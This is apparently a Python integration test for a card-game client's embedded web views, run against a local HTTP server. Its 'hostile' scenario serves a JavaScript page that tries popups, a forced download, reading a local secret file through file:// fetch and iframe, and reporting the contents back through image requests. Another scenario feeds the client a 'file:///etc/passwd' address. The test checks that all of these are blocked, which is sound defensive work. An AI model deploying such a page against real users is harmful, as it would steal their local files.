"""The operator's pages in the real client, against a loopback HTTP server of the test's own.

Scenarios (each a client of its own; the engine's sandbox is turned off through the environment
by the test runner when it runs as root):
  shown      the login result's page loads and shows at Bird + 2 (the dump lists it visible with its
             place and address); the random-seat display shows the second page and hides it again
  not_found  an HTTP 404 hides the view and sets its flag; a later login result does not show it
  refused    the same for a port where nothing listens
  schemes    file: and javascript: addresses are never loaded: the engine never even starts
  hostile    a page that tries window.open, a download, reading a local file and going to a file:
             address: nothing opens, nothing is written, the file's text never leaves the machine
  no_address without an address the engine never starts
  xvfb       the shown page on a private Xvfb display (skipped without Xvfb); with ZORVAN_BB_SHOT_DIR
             set it also writes web-page.png (the table with the login result's page) and
             web-seat.png (with the random-seat display's page) there, each beside its dump
  without_engine  (a build without web views) a page fails as a load would, and nothing is fetched
"""

import http.server
import os
import shutil
import socket
import subprocess
import threading
import time
import urllib.parse

from zorvan_bb import (free_port, MSG_LOGIN_SENT, Dumps, FakeLobby, Failure, GameServer, Scratch, check, command_line,
                       login_result, packet, player_info, put_text, run, start_client, wait_until)

SECRET = "zorvan-secret-4242"
WELCOME = b"""<!doctype html><html><body style="margin:0;background:#fc0">
<h3 style="font:bold 16px sans-serif;margin:8px">Welcome</h3></body></html>"""


def hostile_page(port, secret_path):
    return ("""<!doctype html><html><body><a id=dl href="/download" download="loot.bin">x</a><script>
function report(what, text) {
  new Image().src = "/report?" + what + "=" + encodeURIComponent(String(text).slice(0, 200));
}
window.onload = function () {
  var w = null;
  try { w = window.open("http://127.0.0.1:%(port)d/popup", "_blank"); } catch (e) {}
  report("open", w ? "window" : "null");
  document.getElementById("dl").click();
  fetch("file://%(path)s").then(function (r) { return r.text(); })
    .then(function (t) { report("fetch", t); }, function (e) { report("fetch", "blocked"); });
  var f = document.createElement("iframe");
  f.src = "file://%(path)s";
  document.body.appendChild(f);
  setTimeout(function () {
    var t = "blocked";
    try { t = f.contentDocument.body.innerText; } catch (e) {}
    report("frame", t);
    location.href = "file://%(path)s";
    // Still here: the move to the file was refused. Then a move to another scheme.
    setTimeout(function () { report("still", location.protocol); location.href = "about:blank"; }, 800);
  }, 500);
};
</script></body></html>""" % {"port": port, "path": secret_path}).encode()


class WebServer:
    """A loopback HTTP server: pages by path (404 for any other), every request recorded."""

    def __init__(self):
        self.pages = {}
        self.requests = []
        self.cond = threading.Condition()
        outer = self

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                path = urllib.parse.urlsplit(self.path).path
                with outer.cond:
                    outer.requests.append(self.path)
                    outer.cond.notify_all()
                body = outer.pages.get(path)
                if body is None:
                    self.send_response(404)
                    body = b"<html><body>not here</body></html>"
                else:
                    self.send_response(200)
                ctype = "application/octet-stream" if path == "/download" else "text/html"
                self.send_header("Content-Type", ctype)
                self.send_header("Content-Length", str(len(body)))
                self.end_headers()
                self.wfile.write(body)

            def log_message(self, *args):
                pass

        self.httpd = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.port = self.httpd.server_address[1]
        self.thread = threading.Thread(target=self.httpd.serve_forever, daemon=True)
        self.thread.start()

    def url(self, path):
        return "http://127.0.0.1:%d%s" % (self.port, path)

    def got(self, prefix):
        with self.cond:
            return [r for r in self.requests if r.startswith(prefix)]

    def wait(self, prefix, timeout, count=1):
        with self.cond:
            check(self.cond.wait_for(lambda: len([r for r in self.requests if r.startswith(prefix)]) >= count,
                                     timeout), "no request for %s within %d s (got %s)" % (prefix, timeout,
                                                                                         self.requests))

    def close(self):
        self.httpd.shutdown()
        self.httpd.server_close()



def ad_login(address):
    p = login_result(1)
    put_text(p, 16, address, 100, "ascii")
    return p


class Table:
    """One client logged in to the scripted game server, in a home folder of its own."""

    def __init__(self, name, env_extra=None):
        self.sc = Scratch("web-" + name)
        self.home = os.path.join(self.sc.root, "home")
        shutil.rmtree(self.home, ignore_errors=True)
        os.makedirs(self.home)
        self.lobby = FakeLobby(self.sc.windows)
        self.server = GameServer()
        extra = {"HOME": self.home, "XDG_DATA_HOME": os.path.join(self.home, "data"),
                 "XDG_CACHE_HOME": os.path.join(self.home, "cache"),
                 "XDG_CONFIG_HOME": os.path.join(self.home, "config"), "XDG_DOWNLOAD_DIR": self.home}
        extra.update(env_extra or {})
        self.env = self.sc.env(**extra)
        self.client = start_client(self.sc, command_line(self.server.port), env=self.env)
        self.server.wait_packet(18, timeout=20)
        self.dumps = Dumps(self.sc)

    def login(self, address):
        self.server.send(ad_login(address))

    def seated(self):
        self.lobby.wait_for(MSG_LOGIN_SENT, count=2, timeout=20)
        # Four players: the table window comes up.
        self.server.send(*[player_info(1, bit, name) for bit, name in ((1, "alice"), (2, "bob"), (4, "carol"),
                                                                        (8, "dave"))])
        self.dumps.until(lambda d: all(d.control("Nid", i)["caption"] for i in range(4)), 20, "four seated")

    def view(self, d, n):
        return d.control("WebBrowser%d" % n)

    def until_view(self, n, pred, what, timeout=30):
        return self.dumps.until(lambda d: pred(self.view(d, n)), timeout, what)

    def engine_loaded(self):
        with open("/proc/%d/maps" % self.client.p.pid) as f:
            return "zorvan-webengine.so" in f.read()

    def files_in_home(self):
        """What the client wrote into its home folder (the graphics shader caches aside)."""
        out = []
        for root, _, files in os.walk(self.home):
            if "shader_cache" in root or "shadercache" in root:
                continue
            out += [os.path.join(root, f) for f in files]
        return out

    def close(self):
        self.server.close()
        self.lobby.close()


def shown(env_extra=None, shot=None):
    web = WebServer()
    web.pages["/welcome"] = WELCOME
    web.pages["/welcome.gamead"] = WELCOME
    t = Table("shown" if not env_extra else "xvfb", env_extra)
    try:
        t.login(web.url("/welcome"))
        t.seated()
        d = t.until_view(1, lambda v: v["visible"] and v["state"] == "loaded", "WebBrowser1 loaded and shown")
        v, bird = t.view(d, 1), d.control("Bird")
        check(v["url"] == web.url("/welcome"), "address %r" % v["url"])
        check((v["left"], v["top"]) == (bird["left"] + 2, bird["top"] + 2),
              "at %r, Bird at %r" % ((v["left"], v["top"]), (bird["left"], bird["top"])))
        check(v["width"] > 100 and v["height"] > 50, "size %r x %r" % (v["width"], v["height"]))
        check(v["container"] == {"name": "Pic1"}, "on the table")
        web.wait("/welcome", 5)
        if shot:
            shot(t, "web-page")
        # The random-seat display: shown at once with byte 13, ended by a player sitting down.
        t.server.send(packet(16, b11=1, b13=1))
        d = t.until_view(2, lambda v: v["visible"], "WebBrowser2 shown")
        check(t.view(d, 2)["url"] == web.url("/welcome.gamead"), "second page %r" % t.view(d, 2)["url"])
        shuffle = d.control("ImgShuffle")
        check(t.view(d, 2)["top"] == shuffle["top"] + shuffle["height"], "below the random-seat picture")
        web.wait("/welcome.gamead", 30)
        t.until_view(2, lambda v: v["state"] == "loaded", "the second page loaded")
        if shot:
            shot(t, "web-seat")
        t.server.send(player_info(1, 2, "bob"))
        t.until_view(2, lambda v: not v["visible"], "WebBrowser2 hidden")
        check(t.view(t.dumps.take(), 1)["visible"], "the first page stays")
        check(not t.files_in_home(), "files written: %s" % t.files_in_home())
    finally:
        t.close()
        web.close()


def failing(address_of):
    def scenario():
        web = WebServer()
        t = Table("fail")
        try:
            address = address_of(web)
            t.login(address)
            t.seated()
            d = t.until_view(1, lambda v: v["state"] == "failed", "the navigation error")
            check(not t.view(d, 1)["visible"], "a failed view is hidden")
            requests = len(web.requests)
            t.login(web.url("/other"))
            time.sleep(1.0)  # a view that were shown again would be visible by now
            d = t.dumps.take()
            check(not t.view(d, 1)["visible"], "a later login result shows the failed view again")
            check(t.view(d, 1)["url"] == address, "the failed view was sent elsewhere: %r" % t.view(d, 1)["url"])
            check(len(web.requests) == requests, "requests after the failure: %s" % web.requests[requests:])
        finally:
            t.close()
            web.close()
    return scenario


def schemes():
    for address in ("file:///etc/passwd", "javascript:document.title='x'"):
        t = Table("schemes")
        try:
            t.login(address)
            t.seated()
            d = t.until_view(1, lambda v: v["state"] == "failed", "the refused address")
            check(not t.view(d, 1)["visible"], "%s: shown" % address)
            check(not t.engine_loaded(), "%s: the engine started" % address)
        finally:
            t.close()


def no_address():
    t = Table("none")
    try:
        t.login("")
        t.seated()
        t.server.send(packet(16, b11=1, b13=1))
        d = t.dumps.until(lambda d: d.control("LblShuffle")["visible"], 20, "the random-seat display")
        check(not t.view(d, 1)["visible"] and not t.view(d, 2)["visible"], "a view shows without an address")
        check(not t.engine_loaded(), "the engine started without an address")
    finally:
        t.close()


def hostile():
    web = WebServer()
    t = Table("hostile")
    secret = os.path.join(t.sc.root, "secret.txt")
    with open(secret, "w") as f:
        f.write(SECRET)
    web.pages["/evil"] = hostile_page(web.port, secret)
    web.pages["/popup"] = WELCOME
    web.pages["/download"] = SECRET.encode() * 100
    try:
        t.login(web.url("/evil"))
        t.seated()
        web.wait("/report?open", 30)
        web.wait("/report?fetch", 30)
        web.wait("/report?frame", 30)
        # The page's own move to a file: (or, when that is dropped on the way, to about:) address is a
        # navigation error: hidden for good.
        t.until_view(1, lambda v: v["state"] == "failed" and not v["visible"], "the page's own move refused")
        time.sleep(0.5)
        reports = web.got("/report")
        check(not any(SECRET in urllib.parse.unquote(r) for r in reports), "the file was read: %s" % reports)
        check("/report?open=null" in reports, "window.open gave a window: %s" % reports)
        check(not web.got("/popup"), "a window was opened")
        written = [p for p in t.files_in_home() if SECRET.encode() in open(p, "rb").read()]
        check(not written, "downloaded: %s" % written)
        check(not any(n.endswith("loot.bin") for n in t.files_in_home() + os.listdir(t.sc.root)), "download saved")
        check(t.client.alive(), "the client ended")
    except Failure as e:
        raise Failure("%s (requests: %s)" % (e, web.requests))
    finally:
        t.close()
        web.close()


def without_engine():
    web = WebServer()
    web.pages["/welcome"] = WELCOME
    t = Table("off")
    try:
        t.login(web.url("/welcome"))
        t.seated()
        d = t.until_view(1, lambda v: v["state"] == "failed", "the failed load")
        check(not t.view(d, 1)["visible"], "shown without an engine")
        check(not web.requests, "fetched: %s" % web.requests)
    finally:
        t.close()
        web.close()


def xvfb():
    if not shutil.which("Xvfb"):
        print("SKIP xvfb: no Xvfb")
        return
    from local_table_test import Display
    sc = Scratch("web-xvfb-display")
    display = Display(sc)
    out = os.environ.get("ZORVAN_BB_SHOT_DIR")

    def shot(t, name):
        time.sleep(0.5)  # the engine paints a moment after it reports the load
        os.makedirs(out, exist_ok=True)
        shutil.copy(t.dumps.take().path, os.path.join(out, name + ".json"))
        subprocess.run(["import", "-window", "root", os.path.join(out, name + ".png")], env=t.env, check=True,
                       timeout=30)
    shown({"DISPLAY": display.name, "QT_QPA_PLATFORM": "xcb"}, shot if out and shutil.which("import") else None)


if __name__ == "__main__":
    run([("shown", shown),
         ("not_found", failing(lambda web: web.url("/missing"))),
         ("refused", failing(lambda web: "http://127.0.0.1:%d/ad" % free_port())),
         ("schemes", schemes),
         ("no_address", no_address),
         ("hostile", hostile),
         ("xvfb", xvfb),
         ("without_engine", without_engine)])
